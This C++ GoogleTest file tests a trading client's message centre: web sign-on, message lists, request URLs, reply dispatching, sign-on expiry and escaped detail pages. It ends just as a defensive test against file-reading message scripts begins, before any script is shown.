// The message centre's conversation with the web message service: the sign-on, the private list
// and the requested message, the public list 100 ms later, row clicks and the detail page, first on
// loopback against the demo broker, then with a recording task: the reply dispatcher, failures,
// the sign-on's expiry, the detail page writer and the time texts.
#include <gtest/gtest.h>
#include <httplib.h>

#include <QCoreApplication>
#include <QElapsedTimer>

#include <cstdio>
#include <filesystem>
#include <functional>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

#include "core/Config.h"
#include "core/Log.h"
#include "core/UserUsageHabit.h"
#include "demoserver/BrokerClock.h"
#include "demoserver/ClientHome.h"
#include "demoserver/DemoServer.h"
#include "fakes/FakeWebView.h"
#include "fakes/RecordingDownloadTask.h"
#include "login/websvc/Logic.h"
#include "marketdata/TimeHelpers.h"
#include "platform/lexora/TextRes.h"
#include "platform/webview/WebView.h"
#include "platform/win/Clock.h"
#include "platform/win/WinThread.h"
#include "support/GuiApp.h"
#include "support/MessageLoop.h"
#include "support/TempHome.h"
#include "support/WndTestKit.h"
#include "trading/PellantDlg.h"
#include "trading/TradeData.h"
#include "trading/TradePanelHelpers.h"
#include "web/NoticeDialogs.h"
#include "web/WebPageDlg1.h"

namespace {

// The test clock and m_nSignOnExpiry hold milliseconds and so take this times 1000. The broker's
// clock and the time stored with the web token are in seconds and take it as it stands.
constexpr std::int64_t kConversationNow = 1765584000;  // 2025-12-13 00:00:00 UTC, seconds

// Fixture that gives each test a temporary home, a test clock, a fake view in place of a browser,
// and the controller whose dialogs include the message centre. A test calls LogInAs and then
// MakeCentre; View() is of use only after that.
class MessageConversationTest : public WndTest {
 protected:
  void SetUp() override {
    WndTest::SetUp();
    vclock::SetTestClock(kConversationNow * 1000, 1000000);
    home.MakeDir("log");
    home.MakeDir("config");
    ASSERT_TRUE(SetLogFileName(u"web.txt"));
    g_nLogLevel = 4;
    namespace fs = std::filesystem;
    // The three resource folders are copied because the centre writes right.html into webdlg, and
    // some tests replace or delete templates there. Working on the source tree would change it for
    // later runs.
    fs::copy(VRM2_SOURCE_DIR "/resources/lang", home.Path("lang"), fs::copy_options::recursive);
    fs::copy(VRM2_SOURCE_DIR "/resources/webdlg", home.Path("webdlg"), fs::copy_options::recursive);
    fs::copy(VRM2_SOURCE_DIR "/resources/htmlpage", home.Path("htmlpage"), fs::copy_options::recursive);
    // The text singleton may survive from an earlier test. It is dropped and made again only once
    // this home has its lang folder.
    CTextRes::DestroyInstance();
    CTextRes::GetInstance()->SetLangType(0);
    SetTimeZone(0);
    SetWebViewMaker([](WebViewKind) { return std::make_unique<FakeWebView>(); });
  }
  void TearDown() override {
    // The global pointer goes before the controller it points to, so nothing that runs during the
    // dialogs' destruction finds a half-destroyed controller through it.
    g_pPellantDlg = nullptr;
    controller.reset();
    holder.reset();
    // Worker threads are waited for before the singletons below are deleted, because a download
    // still running could otherwise touch the configuration while it is being taken down.
    vthread::WaitForWorkers(20000);
    SetWebViewMaker(nullptr);
    CConfig::DeleteInstance();
    CTradeData::TeardownInstance();
    CTextRes::DestroyInstance();
    g_nLogLevel = 0;
    WndTest::TearDown();
  }
  // The trade login the sign-on reads: account, password and the environment's web base.
  void LogInAs(const CString& account, const CString& password) {
    CConfig::GetInstance()->SetDemo(1);
    CConfig::GetInstance()->SetLoginAccount(account, u"", 0);
    CTradeData::GetInstance()->SetLoginAccount(account);
    CTradeData::GetInstance()->SetText3(password);
    Logic::GetInstance()->SetCustomerIds(7, 8);
  }
  // The dialogs as the controller keeps them, so ShowWebNoticePage reaches the centre.
  CWebPageDlg1& MakeCentre() {
    controller = std::make_unique<CPellantDlg>();
    // The dialogs are attached before the global pointer is set, and the queue is pumped before
    // the centre is handed out, so a test starts with the messages of its creation already
    // handled.
    controller->m_pNoticeDialogs = CreateNoticeDialogs();
    g_pPellantDlg = controller.get();
    PumpMessages();
    return *GetMessageCentre();
  }
  // The cast is unchecked. It holds because SetUp's maker returns a FakeWebView for each kind of
  // view; a test that installs another maker before MakeCentre must not use this.
  FakeWebView& View() { return *static_cast<FakeWebView*>(GetMessageCentre()->GetWebView()); }
  std::vector<std::string> LogLines() const {
    std::vector<std::string> out;
    std::string text = home.Read("log/web.txt");
    // Splits at line feeds without giving an empty last entry: "a\nb" gives a and b, and "a\n"
    // gives just a, since the loop ends when `at` reaches the size.
    for (std::size_t at = 0; at < text.size();) {
      std::size_t end = text.find('\n', at);
      if (end == std::string::npos) end = text.size();
      out.push_back(text.substr(at, end - at));
      at = end + 1;
    }
    return out;
  }
  bool Logged(const std::string& text) const {
    for (const std::string& line : LogLines())
      if (line.size() >= text.size() && line.compare(line.size() - text.size(), text.size(), text) == 0) return true;
    return false;
  }

  TempHome home;
  std::unique_ptr<INoticeDialogs> holder;
  std::unique_ptr<CPellantDlg> controller;
};

// The whole road on loopback: the real download task against the demo broker in process.
TEST_F(MessageConversationTest, ConversationWithTheDemoBroker) {
  // The broker gets the same second as the client's test clock, so the sign-on's expiry one hour
  // later can be compared exactly further down.
  demo::ManualClock clock{kConversationNow};
  demo::DemoServer server{{}, clock};
  // Port 0 lets the system choose free ports, so the client's configuration can be written only
  // after the start, when the server knows them.
  ASSERT_TRUE(server.Start("127.0.0.1", 0));
  std::string error;
  ASSERT_TRUE(demo::WriteClientHome(home.Path(), {server.TradePort(), server.MessagePort(), server.MarketPort(),
                                                  server.HttpPort()}, &error))
      << error;
  LogInAs(u"80001", u"demo123");
  CWebPageDlg1& c = MakeCentre();
  // Old values are planted before the centre opens. With an empty store the checks below could not
  // tell a value that was cleared from one that was never there.
  CConfig::GetInstance()->SetWebToken(u"old-sid", 5);
  CConfig::GetInstance()->SetWebTokenValue(u"old-token");
  CConfig::GetInstance()->SetReportTicket(u"old-ticket", 5);
  const auto queries = [&] { return server.Messages().Queries(); };

  // 1. Opened as a notice click opens it: the busy page while it signs on; only token and ticket go.
  ShowWebNoticePage(0, u"");
  EXPECT_TRUE(c.IsWindowVisible());
  EXPECT_NE(c.GetElementHtml(u"zk_right").Find(u"htmlpage/busy.html\""), -1) << c.GetElementHtml(u"zk_right").ToUtf8();
  CString sid;
  std::int64_t time = 0;
  CConfig::GetInstance()->GetWebToken(sid, time);
  EXPECT_EQ(sid, CString(u"old-sid"));
  EXPECT_EQ(CConfig::GetInstance()->GetWebTokenValue(), CString());
  EXPECT_EQ(CConfig::GetInstance()->GetReportTicket(nullptr), CString());

  // 2-3. The sign-on reply, the private list (2 of 3 taken) and the first message's detail.
  ASSERT_TRUE(PumpUntil([&] { return c.m_private.size() == 2 && !queries().empty() && queries().back().detail; }));
  // The wait above ends when the broker has seen the detail query, which is sent as a result of
  // the private list. By then the sign-on reply has been handled, so the new sid must be in the
  // configuration.
  CConfig::GetInstance()->GetWebToken(sid, time);
  EXPECT_NE(sid, CString(u"old-sid"));
  EXPECT_EQ(time, kConversationNow);
  EXPECT_EQ(c.m_nSignOnExpiry, (kConversationNow + 3600) * 1000);
  // The skip counts the elements received, not the rows kept: three came, two were taken, and the
  // public list starts after three.
  EXPECT_EQ(c.m_nPublicSkip, 3);
  ASSERT_EQ(queries().size(), 2u);
  EXPECT_EQ(queries()[0].path, "/queryPrivateMsg/queryAll");
  EXPECT_EQ(queries()[1].path, "/queryPrivateMsg/queryById");
  EXPECT_EQ(queries()[1].dataid, 5003) << "the first message opens";
  // Its content is a text: written into the detail page.
  ASSERT_TRUE(PumpUntil([&] { return home.Read("webdlg/right.html").find("入金已到账") != std::string::npos; }));

  // 4. 100 ms later the public list, after the three private elements.
  PumpMessages();
  // The queue has been pumped, but the test clock has not moved, so the 100 ms timer cannot be due
  // yet. This is what makes the check independent of how slow the machine is.
  EXPECT_EQ(queries().size(), 2u) << "not before its timer";
  vclock::Advance(100);
  ASSERT_TRUE(PumpUntil([&] { return c.m_public.size() == 10; }));
  ASSERT_EQ(queries().size(), 3u);
  EXPECT_EQ(queries()[2].path, "/queryMsg/query");
  EXPECT_EQ(queries()[2].skip, 3);
  EXPECT_EQ(queries()[2].lang, "zh_CN");
  // Ten further periods of 100 ms pass here. A timer that was not stopped after its first run
  // would add a fourth query.
  vclock::Advance(1000);
  PumpMessages();
  EXPECT_EQ(queries().size(), 3u) << "the timer fired once";
  EXPECT_NE(c.GetElementHtml(u"content-i3").Find(u"id=ButtonList12 "), -1) << "2 private and 10 public rows";

  // 5-6. A click on row 4 (the second public notice) asks for it and shows it.
  const MessageRecord notice = c.m_public[1];
  // Rows are numbered from 1 across both lists, private ones first. With two private rows, row 4
  // is public entry 4 - 2 = 2, which is index 1 in m_public.
  View().FireClick({{u"div", u"ButtonList4", u""}});
  ASSERT_TRUE(PumpUntil([&] { return home.Read("webdlg/right.html").find(notice.title) != std::string::npos; }));
  EXPECT_EQ(queries().back().path, "/queryMsg/query");
  EXPECT_EQ(queries().back().dataid, notice.dataid);
  // The public list is the one request that carries no sid, so it is left out. Both kinds of
  // detail and the private list must carry the sid that the sign-on brought.
  for (const auto& q : queries())
    if (q.path != "/queryMsg/query" || q.detail) { EXPECT_EQ(q.sid, sid.ToUtf8()) << q.path; }
  EXPECT_NE(c.GetElementHtml(u"zk_right").Find(u"webdlg/right.html\""), -1);
  EXPECT_FALSE(View().reloadedFrames.empty());
  EXPECT_EQ(View().reloadedFrames.back(), CString(u"mainiframe"));

  // The private message whose content is a web address shows that address in the frame.
  View().FireClick({{u"div", u"ButtonList2", u""}});
  // Row 2 is the last private row. Its content is an http address, so no page is written and the
  // frame's source is that address; the wait therefore looks at the frame and not at right.html.
  ASSERT_TRUE(PumpUntil([&] {
    return c.GetElementHtml(u"zk_right").Find(u"src=\"http://127.0.0.1/private/5001.html\"") != -1;
  }));
  // The server and its clock are locals of this test and are gone before TearDown drops the
  // centre, so the conversation is ended here.
  server.Stop();
}

// Fixture whose centre has a download task that records each start and delivers nothing by itself.
// A test plays the server with Reply() and reads the next request with LastUrl(), which lets it
// choose the order, the failure and the content of each reply.
class RecordedConversationTest : public MessageConversationTest {
 protected:
  void SetUp() override {
    MessageConversationTest::SetUp();
    // Both environments' files name the same web base, so the expected addresses do not depend on
    // which of the two the centre reads.
    for (const char* file : {"config/zksvrdemo.ini", "config/zksvrreal.ini"})
      home.Write(file, "[NEWS]\nredirect=http://web.test\n");
    LogInAs(u"80001", u"demo123");
    CWebPageDlg1& c = MakeCentre();
    auto recording = std::make_unique<RecordingDownloadTask>();
    // The plain pointer is taken before ownership moves to the centre. It is valid as long as the
    // centre keeps this task.
    task = recording.get();
    c.SetDownloadTask(std::move(recording));
    CConfig::GetInstance()->SetWebToken(u"s1", kConversationNow);
  }
  CWebPageDlg1& C() { return *GetMessageCentre(); }
  // Writes `reply` as request `id`'s reply file and delivers it.
  void Reply(int id, const std::string& reply, WPARAM ok = 1) {
    // The record stands for a request that was sent, with an empty address. After a Reply,
    // LastUrl() is therefore empty unless the reply made the centre start another request.
    task->starts.push_back({true, u"", u"", C().m_hWnd, -1, id});
    RecordingDownloadTask::Start& s = task->starts.back();
    // A sign-on's reply is read from its own config/redirect file, so nothing is written for it
    // here. Id 1 and ids above 100 that are no multiple of 100 are details: 101 gets a detail's
    // path, while 2 and 3 get a list's.
    s.file = IsFirstSignOnId(id) ? CString(u"") : MessageRequestReplyPath(C().m_hWnd, id == 1 || (id > 100 && id % 100), id);
    if (!s.file.IsEmpty()) task->WriteReply(task->starts.size() - 1, reply);
    // Delivery may start a new request and so append to `starts`. The reference above is not used
    // any more from here on; the record is named by its index.
    task->Deliver(task->starts.size() - 1, ok);
  }
  std::string LastUrl() const { return task->starts.empty() ? "" : task->starts.back().url.ToUtf8(); }

  RecordingDownloadTask* task = nullptr;
};

// Gives one valid, undeleted element as JSON. The title and content are put in without escaping,
// so they must hold no quote or backslash. The id is 64 bits wide because one test needs an id
// beyond 32 bits.
std::string ConversationElement(long long id, const char* column, const char* title, const char* content = "<p>c</p>") {
  return "{\"dataid\":" + std::to_string(id) + ",\"isvalid\":true,\"deleted\":false,\"title\":\"" + title +
         "\",\"content\":\"" + content + "\",\"url\":\"\",\"updatetimestamp\":1765584000000,\"type\":{\"column\":\"" +
         column + "\",\"subcolumn\":\"1\"}}";
}

// Wraps the elements in a success reply, with a comma before each one but the first. An empty
// vector gives "data":[], the reply of a user without messages.
std::string ConversationList(const std::vector<std::string>& elements) {
  std::string data;
  for (const std::string& e : elements) data += (data.empty() ? "" : ",") + e;
  return "{\"code\":\"success\",\"data\":[" + data + "]}";
}

// Checks the full address of each kind of request. The expiry is set an hour ahead first, because
// a click with a sign-on that is about to expire would ask for a new sign-on in place of the
// message.
TEST_F(RecordedConversationTest, RequestAddresses) {
  CWebPageDlg1& c = C();
  c.m_nSignOnExpiry = (kConversationNow + 3600) * 1000;
  c.m_nOpened = 0;
  c.m_nPendingPos = -1;
  // The second id is 2^32 + 5. If it passed through a 32-bit integer on its way, the address would
  // ask for message 5.
  Reply(2, ConversationList({ConversationElement(1, "9", "a"), ConversationElement(4294967301LL, "9", "b")}));
  EXPECT_EQ(LastUrl(), "http://web.test/queryPrivateMsg/queryById?_sid=s1&dataid=1");
  Reply(3, ConversationList({ConversationElement(11, "4", "p"), ConversationElement(12, "4", "q")}));
  c.OnListButton(2);
  EXPECT_EQ(LastUrl(), "http://web.test/queryPrivateMsg/queryById?_sid=s1&dataid=4294967301") << "the whole id";
  // Rows 1 and 2 are private and rows 3 and 4 public, so row 4 is the second public element, id
  // 12. Public details go to the query address with a _doc filter, private ones to queryById.
  c.OnListButton(4);
  EXPECT_EQ(LastUrl(), "http://web.test/queryMsg/query?_sid=s1&_limit=10&_skip=0&_doc=%7B%22dataid%22%3A12%7D"
                       "&_sort=%7B%22updatetime%22%3A%2D1%7D");
  EXPECT_EQ(task->starts.back().tag, c.m_nDetailRequest) << "a detail's own id";
  // Ids above 100 are shared: multiples of 100 belong to sign-ons, as the dispatcher test shows
  // with 200, and the others to details. An id of 200 given to a detail would have its reply read
  // as a sign-on.
  EXPECT_TRUE(c.m_nDetailRequest > 100 && c.m_nDetailRequest % 100 != 0) << c.m_nDetailRequest;
  const std::size_t before = task->starts.size();
  c.OnListButton(5);
  EXPECT_EQ(task->starts.size(), before) << "beyond both lists: nothing";
  // Row 0 is raised to 1 and opens the first private message, whereas a row past the end is
  // dropped.
  c.OnListButton(0);
  EXPECT_EQ(LastUrl(), "http://web.test/queryPrivateMsg/queryById?_sid=s1&dataid=1") << "max(P, 1)";

  c.QueryPublicList(20);
  // The minus, the underscore and the full stop are escaped too (%2D, %5F, %2E). An encoder that
  // leaves them as they are would fail this comparison.
  EXPECT_EQ(LastUrl(), "http://web.test/queryMsg/query?_limit=100&_skip=20&_doc=%7B%22companyId%22%3A1%2C%22lang%22%3A"
                       "%22zh%5FCN%22%2C%22channel%2EPLOQ%22%3A%7B%22%24exists%22%3Atrue%7D%7D&_sort=%7B%22updatetime"
                       "%22%3A%2D1%7D");
  EXPECT_EQ(task->starts.back().tag, 3);

  // The sign-on's reply with the list wanted asks for the private list.
  c.m_nOpened = 1;
  // A sign-on's reply file is named by the window handle as a decimal number and by the request
  // id, here 0. It has to exist before the delivery below, which makes the centre read it.
  home.Write("config/redirect." + std::to_string(reinterpret_cast<std::uintptr_t>(c.m_hWnd)) + ".0.txt",
             "{\"code\":\"success\",\"data\":{\"expireTime\":1765587600000,\"sid\":\"s 2\",\"token\":\"t2\"}}\n");
  task->starts.push_back({true, u"", u"", c.m_hWnd, -1, 0});
  task->Deliver(task->starts.size() - 1);
  // The sid "s 2" has a space to show that it is encoded, as "s+2". The channel and platform
  // filters go out with their braces and quotes unescaped, unlike the _doc filter of the public
  // list.
  EXPECT_EQ(LastUrl(), "http://web.test/queryPrivateMsg/queryAll?_sid=s+2&_trunc=-1&_limit=20&_skip=0"
                       "&timeField=updatetime&sort=-1&orderByWeight=false&channel={\"PLOQ\":1}&platform={\"VRM2\":1}");
  EXPECT_EQ(task->starts.back().tag, 2);
  // The flag is used up by the request, so a later renewal of the sign-on does not ask for the
  // list because of it.
  EXPECT_EQ(c.m_nOpened, 0);
  EXPECT_EQ(c.m_nSignOnExpiry, 1765587600000LL);
}

TEST_F(RecordedConversationTest, DispatcherByRequestId) {
  CWebPageDlg1& c = C();
  c.m_nSignOnExpiry = (kConversationNow + 3600) * 1000;
  // The request id alone decides who handles a reply: 0 and 200 go to the sign-on, 1 and 101 to
  // the detail, 2 and 3 to the lists, and 4 and 99 to nobody. The last row is a list reply
  // announced as failed, which is ignored as well.
  const struct {
    int id;
    WPARAM ok;
    const char* handled;  // "list", "detail", "signon", "" ignored
  } rows[] = {{0, 1, "signon"}, {200, 1, "signon"}, {101, 1, "detail"}, {1, 1, "detail"}, {2, 1, "list"},
              {3, 1, "list"},   {4, 1, ""},         {99, 1, ""},         {2, 0, ""}};
  for (const auto& row : rows) {
    const std::string signOnFile =
        "config/redirect." + std::to_string(reinterpret_cast<std::uintptr_t>(c.m_hWnd)) + "." + std::to_string(row.id) + ".txt";
    // Each row gets a sign-on file, even where no sign-on is expected. A reply sent to the wrong
    // handler would then show itself by the expiry of 42000.
    home.Write(signOnFile, "{\"code\":\"success\",\"data\":{\"expireTime\":42000}}\n");
    // Set again for each row, because the sign-on rows leave 42000 behind and a later row could
    // not be told from them.
    c.m_nSignOnExpiry = (kConversationNow + 3600) * 1000;
    const std::size_t logged = LogLines().size();
    // The dispatcher prints a line for a reply that arrived, including ids nobody handles, and
    // prints nothing for a failed one. The output is captured to check both.
    testing::internal::CaptureStdout();
    Reply(row.id, "{\"code\":\"nope\"}", row.ok);
    const std::string out = testing::internal::GetCapturedStdout();
    EXPECT_EQ(out, row.ok ? "CWebPageDlg1 recv " + std::to_string(row.id) + "\n" : std::string()) << row.id;
    const std::vector<std::string> lines = LogLines();
    // The last line counts only if the log has grown, so a message left by an earlier row cannot
    // satisfy this one.
    const std::string added = lines.size() > logged ? lines.back() : std::string();
    const std::string handled = row.handled;
    if (handled == "list")
      EXPECT_NE(added.find("CWebPageDlg1::LoginWeb ShowNotice2 type(" + std::to_string(row.id) + ") fail ！"), std::string::npos) << row.id;
    else if (handled == "detail")
      EXPECT_NE(added.find("CWebPageDlg1::LoginWeb ShowDetail type(" + std::to_string(row.id) + ") fail ！"), std::string::npos) << row.id;
    else if (handled == "signon")
      EXPECT_EQ(c.m_nSignOnExpiry, 42000) << row.id << ": the expiry of a reply without token";
    else
      EXPECT_EQ(c.m_nSignOnExpiry, (kConversationNow + 3600) * 1000) << row.id;
  }
  // A sign-on reply without token changes nothing else.
  CString sid;
  std::int64_t time = 0;
  CConfig::GetInstance()->GetWebToken(sid, time);
  EXPECT_EQ(sid, CString(u"s1"));
  // Members of other types inside a reply: the dialog goes on.
  Reply(2, "{\"code\":\"success\",\"data\":[{\"dataid\":[1],\"isvalid\":true,\"title\":{},\"type\":7}]}");
  // The list reply above opened its first message, so m_nDetailRequest is the id of that request.
  // The reply has to use this id, because one for an earlier detail leaves the frame alone.
  Reply(c.m_nDetailRequest, "{\"code\":\"success\",\"data\":[{\"dataid\":{},\"content\":3,\"updatetimestamp\":\"x\"}]}");
  // The element is marked valid, so it takes a row although its id is an array and its title an
  // object.
  EXPECT_EQ(c.m_private.size(), 1u);
  EXPECT_NE(c.GetElementHtml(u"zk_right").Find(u"right_noNews.html"), -1) << "dataid 0: the no-message page";
}

TEST_F(RecordedConversationTest, PrivateRepliesAndThePublicListThatFollows) {
  CWebPageDlg1& c = C();
  c.m_nSignOnExpiry = (kConversationNow + 3600) * 1000;
  // Asks for message 12 before any list is there. The request has to be kept until the private
  // list arrives and shows which row holds it.
  c.RequestWebLogin(12);
  const std::size_t signOn = task->starts.size();
  // The requested message opens; the deleted element still counts in the skip.
  Reply(2, ConversationList({ConversationElement(11, "9", "a"), ConversationElement(12, "9", "b"),
                             "{\"dataid\":13,\"isvalid\":true,\"deleted\":true}"}));
  // Two rows are kept, but three elements came. A skip of 2 would make the public list begin one
  // element too early.
  EXPECT_EQ(c.m_nPublicSkip, 3);
  // Message 12 is the second row and still the one that opens; without a request it would be the
  // first, 11.
  EXPECT_EQ(LastUrl(), "http://web.test/queryPrivateMsg/queryById?_sid=s1&dataid=12");
  EXPECT_EQ(c.m_nPendingPos, -1);
  const std::size_t afterPrivate = task->starts.size();
  vclock::Advance(100);
  PumpMessages();
  ASSERT_EQ(task->starts.size(), afterPrivate + 1);
  EXPECT_EQ(task->starts.back().tag, 3);
  // The ampersand belongs to the check: without it a skip of 30 would match as well.
  EXPECT_NE(LastUrl().find("_skip=3&"), std::string::npos);
  EXPECT_GT(afterPrivate, signOn);

  // No private message: the no-message page, and the public notices still follow (skip 0).
  Reply(2, ConversationList({}));
  EXPECT_NE(c.GetElementHtml(u"zk_right").Find(u"right_noNews.html"), -1);
  vclock::Advance(100);
  PumpMessages();
  EXPECT_EQ(task->starts.back().tag, 3);
  EXPECT_NE(LastUrl().find("_skip=0&"), std::string::npos);
  Reply(3, ConversationList({ConversationElement(21, "4", "p1"), ConversationElement(22, "4", "p2")}));
  // There are no private rows now, so numbering starts with the public ones and row 2 is id 22.
  // With the two private rows of before it would have meant a private message.
  c.OnListButtonN(2);
  EXPECT_NE(LastUrl().find("%7B%22dataid%22%3A22%7D"), std::string::npos) << "a public notice opens";
}

// Both reply files are on disk before either reply is announced, and the announcements come in the
// opposite order of the requests. With one common file, one list would show the other's content or
// find nothing.
TEST_F(RecordedConversationTest, TwoListRepliesUnderWayReadTheirOwnFiles) {
  CWebPageDlg1& c = C();
  c.m_nSignOnExpiry = (kConversationNow + 3600) * 1000;
  const CString privateFile = MessageRequestReplyPath(c.m_hWnd, false, 2);
  const CString publicFile = MessageRequestReplyPath(c.m_hWnd, false, 3);
  EXPECT_NE(privateFile, publicFile);
  // TempHome writes by a path inside the home, while the centre gives a full path, so the home's
  // part is cut off first.
  home.Write(privateFile.ToUtf8().substr(home.Path().size()), ConversationList({ConversationElement(1, "9", "mine")}));
  home.Write(publicFile.ToUtf8().substr(home.Path().size()), ConversationList({ConversationElement(2, "4", "all")}));
  // The public reply is announced first.
  task->starts.push_back({true, u"", publicFile, c.m_hWnd, -1, 3});
  task->Deliver(task->starts.size() - 1);
  task->starts.push_back({true, u"", privateFile, c.m_hWnd, -1, 2});
  task->Deliver(task->starts.size() - 1);
  ASSERT_EQ(c.m_private.size(), 1u);
  ASSERT_EQ(c.m_public.size(), 1u);
  EXPECT_EQ(c.m_private[0].title, "mine");
  EXPECT_EQ(c.m_public[0].title, "all");
  EXPECT_FALSE(std::filesystem::exists(privateFile.ToUtf8())) << "read once";
}

TEST_F(RecordedConversationTest, AnExpiredSignOnIsRenewedOnTheNextClick) {
  CWebPageDlg1& c = C();
  c.m_nSignOnExpiry = (kConversationNow + 3600) * 1000;
  Reply(2, ConversationList({ConversationElement(1, "9", "a")}));
  // One second left is treated as expired and 60 seconds left as valid, so the centre renews
  // slightly ahead of time; the margin lies between the two.
  const struct {
    std::int64_t expiry;
    bool signsOn;
  } rows[] = {{1000 * (kConversationNow + 1), true}, {1000 * (kConversationNow + 60), false}};
  for (const auto& row : rows) {
    // The first row's sign-on is never answered. The second row merely moves the expiry, and that
    // is enough for the click to ask for the message again.
    c.m_nSignOnExpiry = row.expiry;
    c.OnListButton(1);
    if (row.signsOn) {
      EXPECT_NE(LastUrl().find("/loginApi?"), std::string::npos) << LastUrl();
      EXPECT_EQ(c.m_nPendingId, 0);
      EXPECT_NE(c.GetElementHtml(u"zk_right").Find(u"htmlpage/busy.html"), -1);
    } else {
      EXPECT_EQ(LastUrl(), "http://web.test/queryPrivateMsg/queryById?_sid=s1&dataid=1");
    }
  }
}

TEST_F(RecordedConversationTest, ALateReplyForAnEarlierRowLeavesTheRowTheUserChose) {
  CWebPageDlg1& c = C();
  c.m_nSignOnExpiry = (kConversationNow + 3600) * 1000;
  // The contents are http addresses, which go straight into the frame's source. The frame then
  // tells by itself which of the two replies was shown last.
  const std::string first = ConversationList({ConversationElement(1, "9", "a", "http://127.0.0.1/first.html")});
  const std::string second = ConversationList({ConversationElement(2, "9", "b", "http://127.0.0.1/second.html")});
  // The list opens row 1 and the user picks row 2 while row 1's detail is under way; the two
  // replies come in either order.
  for (const bool olderLast : {true, false}) {
    // The new list opens its first row at once, so the last recorded start is row 1's detail and
    // its tag is the id that the late reply must carry.
    Reply(2, ConversationList({ConversationElement(1, "9", "a"), ConversationElement(2, "9", "b")}));
    const int rowOne = int(task->starts.back().tag);
    c.OnListButton(2);
    const int rowTwo = int(task->starts.back().tag);
    if (olderLast) {
      // Row 1's reply comes when row 2's is already shown. It has an older id than the current
      // detail request and must be dropped; shown, it would put a message in the frame that the
      // user has left.
      Reply(rowTwo, second);
      Reply(rowOne, first);
    } else {
      Reply(rowOne, first);
      Reply(rowTwo, second);
    }
    EXPECT_NE(c.GetElementHtml(u"zk_right").Find(u"src=\"http://127.0.0.1/second.html\""), -1)
        << (olderLast ? "row 1's reply last" : "row 2's reply last") << ": " << c.GetElementHtml(u"zk_right").ToUtf8();
  }
}

TEST_F(RecordedConversationTest, DetailPages) {
  CWebPageDlg1& c = C();
  const std::string folder = home.Path("webdlg/");
  const auto frame = [&] { return c.GetElementHtml(u"zk_right").ToUtf8(); };
  MessageRecord r;
  r.dataid = 5;
  // The title contains the content's placeholder. If titles were inserted unescaped, the body
  // would be filled in there too; escaped, its "<" becomes "&lt;" and no longer matches.
  r.title = "A <b> \"q\" <!--ZK_CONTENT-->";
  r.timeText = "2025-12-13 08:00:00";
  r.content = "<p>body</p>";
  // The title's placeholder stands twice, before and after the others, to show that each
  // occurrence is replaced and not just the first.
  home.Write("webdlg/right_template.html", "<t><!--ZK_TITLE--></t><!--ZK_DATETIME-->|<!--ZK_CONTENT-->|<!--ZK_TITLE-->");
  c.WriteDetailPage(&r, 0);
  // The page's policy comes first (the template has no head); what follows is the template filled.
  const auto filled = [&](const std::string& page) {
    // Cuts after the first ">" of the page, which ends the policy's meta element. This works as
    // long as the policy text itself has no ">".
    const std::size_t end = page.find('>');
    EXPECT_EQ(page.rfind("<meta http-equiv=\"Content-Security-Policy\"", 0), 0u) << page;
    return end == std::string::npos ? page : page.substr(end + 1);
  };
  EXPECT_EQ(filled(home.Read("webdlg/right.html")),
            "<t>A &lt;b&gt; &quot;q&quot; &lt;!--ZK_CONTENT--&gt;</t>2025-12-13 08:00:00|<p>body</p>|A &lt;b&gt; "
            "&quot;q&quot; &lt;!--ZK_CONTENT--&gt;")
      << "placeholders everywhere, title and time escaped";
  EXPECT_EQ(frame(), "<iframe id=\"mainiframe\" name=\"mainiframe\" width=\"100%\" height=\"540\" frameborder=\"0\" "
                     "marginheight=\"0\" marginwidth=\"0\" src=\"file://" + folder + "right.html\"></iframe>");
  const std::size_t reloads = View().reloadedFrames.size();

  r.content = "http://x/a?b=\"1\"";
  // With the template gone, a page could not be written. The frame still changes, so an http
  // content is shown without reading the template, and its quotes are escaped for the src
  // attribute.
  std::filesystem::remove(home.Path("webdlg/right_template.html"));
  c.WriteDetailPage(&r, 0);
  EXPECT_NE(frame().find("src=\"http://x/a?b=&quot;1&quot;\""), std::string::npos) << "template not read";
  EXPECT_EQ(View().reloadedFrames.size(), reloads + 1);
  // A navigation the frame load starts is not a link: it is not sent outside.
  EXPECT_FALSE(View().FireBeforeNavigate(u"http://x/a?b=\"1\"", false, false));

  // An https content is not taken as an address but as text for the template. With the template
  // missing, the frame keeps the http address of the step before.
  r.content = "https://x";
  c.WriteDetailPage(&r, 0);
  EXPECT_NE(frame().find("src=\"http://x/a"), std::string::npos) << "missing template: frame untouched";
  EXPECT_EQ(View().reloadedFrames.size(), reloads + 1) << "and no reload";
  home.Write("webdlg/right_template.html", "[<!--ZK_CONTENT-->]");
  c.WriteDetailPage(&r, 0);
  EXPECT_EQ(filled(home.Read("webdlg/right.html")), "[https://x]") << "an https content is text";

  MessageRecord none;
  // A record that was never filled in counts as no message. Without a record at all the second
  // argument decides: 1 gives the no-message page, 0 the busy page.
  c.WriteDetailPage(&none, 0);
  EXPECT_NE(frame().find("src=\"file://" + folder + "right_noNews.html\""), std::string::npos);
  c.WriteDetailPage(nullptr, 1);
  EXPECT_NE(frame().find("right_noNews.html"), std::string::npos);
  c.WriteDetailPage(nullptr, 0);
  EXPECT_NE(frame().find("src=\"file://" + home.Path("htmlpage/busy.html") + "\""), std::string::npos);

  // Theme 1 switches the template, the written page and the busy page to their _white files. The
  // dark right.html from the steps above is not touched by this.
  CUserUsageHabit::GetInstance()->m_nTheme = 1;
  home.Write("webdlg/right_template_white.html", "W<!--ZK_TITLE-->");
  c.WriteDetailPage(&r, 0);
  EXPECT_EQ(filled(home.Read("webdlg/right_white.html")).substr(0, 1), "W") << "the light theme's page";
  c.WriteDetailPage(nullptr, 0);
  EXPECT_NE(frame().find("htmlpage/busy_white.html"), std::string::npos);
  // The habits singleton is not deleted in TearDown, so the theme has to go back by hand or later
  // tests would look for the white pages.
  CUserUsageHabit::GetInstance()->m_nTheme = 0;
}

#ifdef VRM2_HAVE_WEBENGINE
// The scripted view needs its start-up switches before the application exists.
class HostileMessageTest : public RecordedConversationTest {
 protected:
  void SetUp() override {
    // This has to come before the base SetUp. If an earlier test has already made the application,
    // the switches can no longer be set and the call is left out.
    if (!QCoreApplication::instance()) InitWebViewBackend();
    RecordedConversationTest::SetUp();
  }
};

TEST_F(HostileMessageTest, ItsScriptsNeitherReadALocalFileNorSendIt) {
  // A message whose content reads a file of the user's and hands it on, from its own script and
  // from an element's handler, shown as the program shows it: the page the centre writes, in the
  // frame it sets, in the scripted view. The view keeps local pages from fetching remote
  // addresses, but not from reading local files: what a script reads could leave by any way out
  // the view ever gets (a loopback server stands for one here, the program's bridge for
  // another), and the script writes what it read into the page, where the test would see it.
  std::mutex mutex;
  std::vector<std::string> requests;
  httplib::Server server;
